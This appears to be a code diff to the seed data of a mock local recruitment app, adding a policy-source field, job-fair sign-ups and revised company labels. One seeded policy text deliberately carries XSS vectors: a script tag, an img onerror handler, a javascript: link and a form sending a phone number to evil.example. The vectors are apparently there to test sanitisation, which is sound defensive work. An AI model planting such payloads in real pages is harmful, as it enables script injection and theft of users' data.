@@ -63,7 +63,8 @@ export const WELFARE_OPTIONS = ['五险一金', '包吃', '包住', '年终奖',
   welfare_name,
 }))
 
-export const COMPANY_NATURES = ['民营企业', '国有企业', '外资企业', '合资企业', '股份制企业', '事业单位', '个体经营', '上市公司', '其他']
+/** The nine natures and six scales that certification offers; the server keeps their texts. */
+export const COMPANY_NATURES = ['民营', '外商独资', '国企', '合资', '股份制公司', '上市公司', '国家机关', '事业单位', '其他']
 export const COMPANY_SCALES = ['0-20人', '20-99人', '100-499人', '500-999人', '1000-9999人', '10000人以上']
 
 export interface CompanyRecord {
@@ -189,6 +190,7 @@ export interface DeliverRecord {
 export interface PolicyRecord {
   policyId: string
   policyTitle: string
+  policySource: string
   policyContent: string
   policyTime: number
 }
@@ -201,6 +203,8 @@ export interface RecruitTables {
   /** Each user's recent searches, newest first. */
   searches: Map<string, string[]>
   policies: PolicyRecord[]
+  /** Job-fair sign-ups, in the form each was sent. */
+  fairSignUps: { kind: 'worker' | 'recruiter'; values: Record<string, string>; created: number }[]
   /** The next id of each kind of record. */
   next: { company: number; position: number; shortPosition: number; resume: number; collect: number; deliver: number }
 }
@@ -279,7 +283,8 @@ const COMPANIES: CompanySeed[] = [
     scale: 1,
     region: 1,
     address: '龙口市东莱街道港城大道188号',
-    intro: '赵记扎根龙口十余年，经营海鲜酒楼与快餐门店，重视员工培训与成长。',
+    intro:
+      '赵记扎根龙口十余年，经营海鲜酒楼与快餐门店，重视员工培训与成长。公司为员工缴纳五险一金，提供食宿与节日福利，每年组织技能比赛与外出学习，优秀员工可晋升为店长或区域经理。欢迎热爱餐饮、踏实肯干的朋友加入我们的大家庭。',
   },
   {
     name: '龙口港城物流有限公司',
@@ -292,12 +297,12 @@ const COMPANIES: CompanySeed[] = [
   },
   { name: '山东龙粉食品股份有限公司', trade: 3, nature: 4, scale: 3, region: 6, address: '龙口市黄山馆镇工业园区8号', intro: '龙口粉丝传统工艺与现代产线结合，产品远销海内外。' },
   { name: '龙口新嘉商贸有限公司', trade: 2, nature: 0, scale: 1, region: 3, address: '龙口市新嘉街道南山路39号', intro: '本地家电与日用百货连锁零售企业，门店十余家。' },
-  { name: '龙口启航教育培训学校', trade: 5, nature: 6, scale: 1, region: 4, address: '龙口市徐福街道文化路12号', intro: '专注少儿英语与学科辅导，小班教学，教师团队经验丰富。' },
+  { name: '龙口启航教育培训学校', trade: 5, nature: 0, scale: 1, region: 4, address: '龙口市徐福街道文化路12号', intro: '专注少儿英语与学科辅导，小班教学，教师团队经验丰富。' },
   { name: '烟台云帆网络科技有限公司', trade: 6, nature: 0, scale: 1, region: 1, address: '龙口市东莱街道创业大厦9楼', intro: '为本地商家提供小程序、电商运营与数字营销服务。' },
   { name: '龙口东江机械制造有限公司', trade: 3, nature: 3, scale: 2, region: 5, address: '龙口市东江街道机械产业园5号', intro: '汽车零部件与精密机械加工企业，通过质量体系认证。' },
-  { name: '龙口城市综合服务有限公司', trade: 7, nature: 1, scale: 2, region: 2, address: '龙口市龙港街道政通路20号', intro: '承担城市物业、后勤与行政外包服务的国有企业。' },
+  { name: '龙口城市综合服务有限公司', trade: 7, nature: 2, scale: 2, region: 2, address: '龙口市龙港街道政通路20号', intro: '承担城市物业、后勤与行政外包服务的国有企业。' },
   { name: '龙口仁和医药连锁有限公司', trade: 8, nature: 0, scale: 2, region: 7, address: '龙口市北马镇北马大街101号', intro: '本地医药连锁与康复理疗服务机构，门店覆盖各乡镇。' },
-  { name: '龙口海之味海鲜酒楼', trade: 1, nature: 6, scale: 1, region: 8, address: '龙口市芦头镇滨海路3号', intro: '海边家常海鲜酒楼，旺季客流大，欢迎勤快踏实的伙伴加入。' },
+  { name: '龙口海之味海鲜酒楼', trade: 1, nature: 8, scale: 1, region: 8, address: '龙口市芦头镇滨海路3号', intro: '海边家常海鲜酒楼，旺季客流大，欢迎勤快踏实的伙伴加入。' },
 ]
 
 /** Where each company stands, around the town's fixed position. */
@@ -527,12 +532,21 @@ function seedPolicies(now = Date.now()): PolicyRecord[] {
     '职业技能提升行动补贴标准',
     '返乡创业担保贷款申请须知',
   ]
-  return titles.map((policyTitle, i) => ({
+  const rows = titles.map((policyTitle, i) => ({
     policyId: String(61 + i),
     policyTitle,
+    policySource: i % 2 ? '龙口市人力资源和社会保障局' : '烟台市人民政府',
     policyContent: `<p>${policyTitle}</p><p>具体内容以人社部门发布的正式文件为准，详情可咨询龙口市公共就业和人才服务中心。</p>`,
     policyTime: now - (i + 1) * 6 * DAY,
   }))
+  // texts are pasted from other sites: one carries a script, a handler and links of every kind
+  rows[0].policyContent =
+    '<h3>一、扶持对象</h3><p>毕业两年内的高校毕业生在龙口创业或就业。</p>' +
+    '<script>window.__policyRan = true</script>' +
+    '<p><img src="x-missing.png" onerror="window.__policyRan = true" alt="">补贴标准见附件。</p>' +
+    '<p><a href="javascript:window.__policyRan = true">点此申请</a>，或访问 <a href="https://www.example.gov.cn/policy">人社局网站</a>。</p>' +
+    '<form action="https://evil.example/collect"><input name="phone" value=""><button>提交</button></form>'
+  return rows
 }
 
 /** The market's own tables over the seeded companies and resumes. */
@@ -544,6 +558,7 @@ export function seedRecruit(companies: CompanyRecord[], resumes: ResumeRecord[],
     delivers: [],
     searches: new Map([[DEMO_USERS.customer, ['厨师', '文员']]]),
     policies: seedPolicies(now),
+    fairSignUps: [],
     next: { company: 600, position: 3001, shortPosition: 5001, resume: 400, collect: 8001, deliver: 9001 },
   }
   seedActivity(t, resumes, now)
